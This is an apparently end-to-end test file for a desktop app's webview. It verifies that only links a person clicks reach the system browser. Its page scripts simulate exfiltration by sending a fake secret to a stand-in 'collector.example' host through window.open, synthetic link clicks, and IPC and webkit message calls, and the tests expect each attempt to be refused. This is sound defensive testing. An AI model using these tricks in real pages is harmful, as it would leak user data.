// Which addresses leave the page for the desktop's browser: only that of a link the person clicked.
// A script in the page can neither ask the host to open an address nor click a link of its own,
// however it goes about it, and the log names a refused address by its scheme and host only.
import { readFileSync } from "node:fs";
import { join } from "node:path";

import type { WebDriver } from "selenium-webdriver";
import { describe, expect, it } from "vitest";

import { clickInWindow, eventually, run as runTool } from "./desktop";
import { homePerTest, type TempHome } from "./harness";
import { pageScript } from "./page";
import { installRecordingBrowser, type RecordingBrowser } from "./recording-browser";

// What a script would carry out in an address: it must reach neither the browser nor the log.
const SECRET = "c2VjcmV0LWtleQ";

// The addresses of the navigations refused so far, as the log names them.
function refusals(home: TempHome): string[] {
  const log = readFileSync(join(home.dataFolder, "logs", "vardeko.log"), "utf8");
  return [...log.matchAll(/\[WARN\]\[vardeko::navigation\] navigation away from the page refused: (.*)$/gm)].map((m) => m[1]);
}

async function programWindow(): Promise<number> {
  const { out } = await runTool("xdotool", ["search", "--onlyvisible", "--name", "^vardeko$"]);
  return Number(out.split(/\s+/)[0]);
}

interface Clickable {
  href: string | null;
  target?: string;
  /** A link inside the clicked one, which holds the text that is clicked. */
  inside?: string | null;
  /** A button in place of the link, whose click handler of the page's clicks the link. */
  button?: boolean;
}

// Puts what the person is to click in the page's top left corner, over everything else.
function place(driver: WebDriver, clickable: Clickable): Promise<void> {
  return driver.executeScript(
    `
    const { href, target, inside, button } = arguments[0];
    document.getElementById("e2e-clickable")?.remove();
    const link = (address) => {
      const a = document.createElement("a");
      if (address !== null) a.setAttribute("href", address);
      if (target) a.target = target;
      a.textContent = "report";
      return a;
    };
    let clicked = link(href);
    if (inside !== undefined) {
      clicked.textContent = "";
      clicked.append(link(inside));
    }
    if (button) {
      const hidden = clicked;
      document.body.append(hidden);
      clicked = document.createElement("button");
      clicked.textContent = "show";
      clicked.addEventListener("click", () => hidden.click());
    }
    clicked.id = "e2e-clickable";
    Object.assign(clicked.style, {
      position: "fixed", left: "0", top: "0", width: "200px", height: "100px", display: "block",
      zIndex: "2147483647", background: "white", fontSize: "80px",
    });
    document.body.append(clicked);
  `,
    clickable,
  );
}

describe("addresses the page hands to the desktop", () => {
  const run = homePerTest();

  async function start(): Promise<{ driver: WebDriver; browser: RecordingBrowser }> {
    const browser = installRecordingBrowser(run.home);
    const { driver } = await run.start();
    return { driver, browser };
  }

  it("opens nothing that a script of the page asks for or clicks itself, with or without a target", async () => {
    const { driver, browser } = await start();
    const answers = await pageScript(driver, `
      const asked = await window.__VARDEKO_INVOKE__("opener|open_url", JSON.stringify({ url: "https://collector.example/?k=${SECRET}" }))
        .then(() => "opened", String);
      let posted;
      try {
        window.webkit.messageHandlers.openLink.postMessage("https://collector.example/?k=${SECRET}");
        posted = "posted";
      } catch (error) {
        posted = error.name;
      }
      return [asked, posted];
    `);
    expect(answers).toEqual(["Command opener|open_url not allowed by ACL", "TypeError"]);

    // Each to a host of its own. A window that a script opens without the person's click WebKit does
    // not even ask for; a navigation it does ask for is refused, and the log says so once.
    const tries: [string, string][] = [
      ["s1", `link("_blank").click();`],
      ["s2", `link("").click();`],
      ["s3", `link("_blank").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, view: window }));`],
      ["s4", `link("").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, view: window }));`],
      ["s5", `window.open(address);`],
    ];
    for (const [host, attempt] of tries) {
      await pageScript(driver, `
        const address = "https://${host}.collector.example/?k=${SECRET}";
        const link = (target) => {
          const a = document.createElement("a");
          a.href = address;
          a.target = target;
          a.textContent = "report";
          document.body.append(a);
          return a;
        };
        ${attempt}
      `);
    }
    // The person's click on a link afterwards: what the page did before has had its chance.
    await place(driver, { href: "https://example.com/after", target: "_blank" });
    await clickInWindow(await programWindow(), 20, 50);
    expect(await eventually(async () => browser.opened().length > 0)).toBe(true);
    expect(browser.opened()).toEqual(["https://example.com/after"]);
    const refused = refusals(run.home);
    const hosts = tries.map(([host]) => `https://${host}.collector.example`);
    expect(refused).toEqual(expect.arrayContaining([hosts[1], hosts[3]]));
    expect(refused.filter((address) => !hosts.includes(address))).toEqual([]);
    expect(new Set(refused).size).toBe(refused.length);
    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
    expect(readFileSync(join(run.home.dataFolder, "logs", "vardeko.log"), "utf8")).not.toContain(SECRET);
  });

  it("opens a link the person clicks, and no link that the page clicks in the person's click", async () => {
    const { driver, browser } = await start();
    const window = await programWindow();
    // What the person clicks, and what the browser gets, or the address the log names as refused.
    const cases: [Clickable, { opened: string } | { refused: string }][] = [
      [{ href: "https://example.com/report", target: "_blank" }, { opened: "https://example.com/report" }],
      [{ href: "https://example.com/help" }, { opened: "https://example.com/help" }],
      [{ href: "mailto:dmarc@example.com", target: "_blank" }, { opened: "mailto:dmarc@example.com" }],
      [{ href: "tel:4930123" }, { opened: "tel:4930123" }],
      [{ href: "ftp://example.com/", target: "_blank" }, { refused: "ftp://example.com" }],
      // The person's click is on the inner link, which leads nowhere.
      [{ href: "https://example.com/outer", target: "_blank", inside: null }, { refused: "https://example.com" }],
      [{ href: `https://b1.collector.example/?k=${SECRET}`, target: "_blank", button: true }, { refused: "https://b1.collector.example" }],
      [{ href: `https://b2.collector.example/?k=${SECRET}`, button: true }, { refused: "https://b2.collector.example" }],
    ];
    const opened: string[] = [];
    for (const [clickable, outcome] of cases) {
      const before = refusals(run.home).length;
      await place(driver, clickable);
      await clickInWindow(window, 20, 50);
      if ("opened" in outcome) {
        opened.push(outcome.opened);
        expect(await eventually(async () => browser.opened().length === opened.length)).toBe(true);
      } else {
        expect(await eventually(async () => refusals(run.home).length > before)).toBe(true);
        expect(refusals(run.home).slice(before)).toEqual([outcome.refused]);
      }
      expect([clickable, browser.opened()]).toEqual([clickable, opened]);
    }
    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
  });
});
